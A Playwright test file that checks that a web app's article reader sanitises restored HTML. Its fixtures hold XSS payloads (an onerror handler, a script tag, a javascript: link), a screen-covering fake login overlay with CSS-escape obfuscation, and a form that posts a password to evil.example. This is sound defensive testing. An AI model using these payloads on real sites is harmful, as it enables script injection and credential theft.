// Server HTML in the article reader is rendered without its scripts and handlers, and an article handed over
// before a reload (the store restored from the session) is still there.
import type { Page } from '@playwright/test'
import { expect, test } from './support'

const hostile = [
  '<p class="body-text">会员服务升级说明</p>',
  '<img src="/content/none.png" onerror="window.__hijacked = \'img\'">',
  '<script>window.__hijacked = "script"</script>',
  '<a href="javascript:window.__hijacked=\'link\'">详情</a>',
].join('')

function withArticle(page: Page, content: string) {
  return page.addInitScript((content) => {
    // Pages of the app only (Firefox runs init scripts in its first blank page too, where storage throws).
    if (!/^https?:$/.test(location.protocol)) return
    // Only before the first start: afterwards the app's own save on page hide takes over.
    if (sessionStorage.getItem('state') !== null) return
    sessionStorage.setItem(
      'state',
      JSON.stringify({
        loading: false,
        showFooter: false,
        currentFooters: 0,
        addressId: 0,
        shopCartJsonData: 0,
        payOrderArr: '',
        token: false,
        delCart: false,
        news: { title: '服务升级公告', content },
      }),
    )
  }, content)
}

test('the reader shows the restored article and drops its scripts and handlers', async ({ page }) => {
  await withArticle(page, hostile)

  await page.goto('./#/news')
  await expect(page.locator('.headerBox')).toContainText('服务升级公告')
  await expect(page.locator('.body-text')).toHaveText('会员服务升级说明')
  await expect(page.getByText('详情')).toBeVisible()
  await page.getByText('详情').click()
  // Give a broken image's handler, or a script, every chance to run before looking.
  await page.waitForTimeout(500)

  expect(await page.evaluate(() => (window as { __hijacked?: string }).__hijacked)).toBeUndefined()
  const reader = page.locator('.reader')
  await expect(reader.locator('script')).toHaveCount(0)
  await expect(reader.locator('[onerror]')).toHaveCount(0)
  expect((await reader.locator('a').getAttribute('href')) ?? '').not.toMatch(/^\s*javascript:/i)

  await page.reload()
  await expect(page.locator('.body-text')).toHaveText('会员服务升级说明')
})

test('an article can neither restyle the app, cover the screen, nor post a typed password', async ({
  page,
}) => {
  await withArticle(
    page,
    [
      '<style>.headerBox{display:none} body{background:#000}</style>',
      '<p class="body-text" style="color:rgb(200, 0, 0)">正文</p>',
      '<div class="cover" style="position:fixed;inset:0;z-index:99999;background:#fff">请重新登录</div>',
      '<div class="escaped" style="posit\\69 on:fixed;inset:0">覆盖</div>',
      '<form action="https://evil.example/steal" method="post"><input type="password" name="pwd">',
      '<button type="submit">确定</button></form>',
    ].join(''),
  )
  await page.goto('./#/news')
  const reader = page.locator('.reader')
  await expect(reader.locator('.body-text')).toHaveCSS('color', 'rgb(200, 0, 0)')
  await expect(page.locator('.headerBox')).toBeVisible()
  await expect(reader.locator('style, form, input, button')).toHaveCount(0)
  await expect(reader.locator('.cover')).toHaveText('请重新登录')
  for (const pinned of ['.cover', '.escaped']) {
    await expect(reader.locator(pinned)).not.toHaveCSS('position', /fixed|absolute/)
  }
  await expect(page.locator('.headerBox')).toContainText('服务升级公告')
})
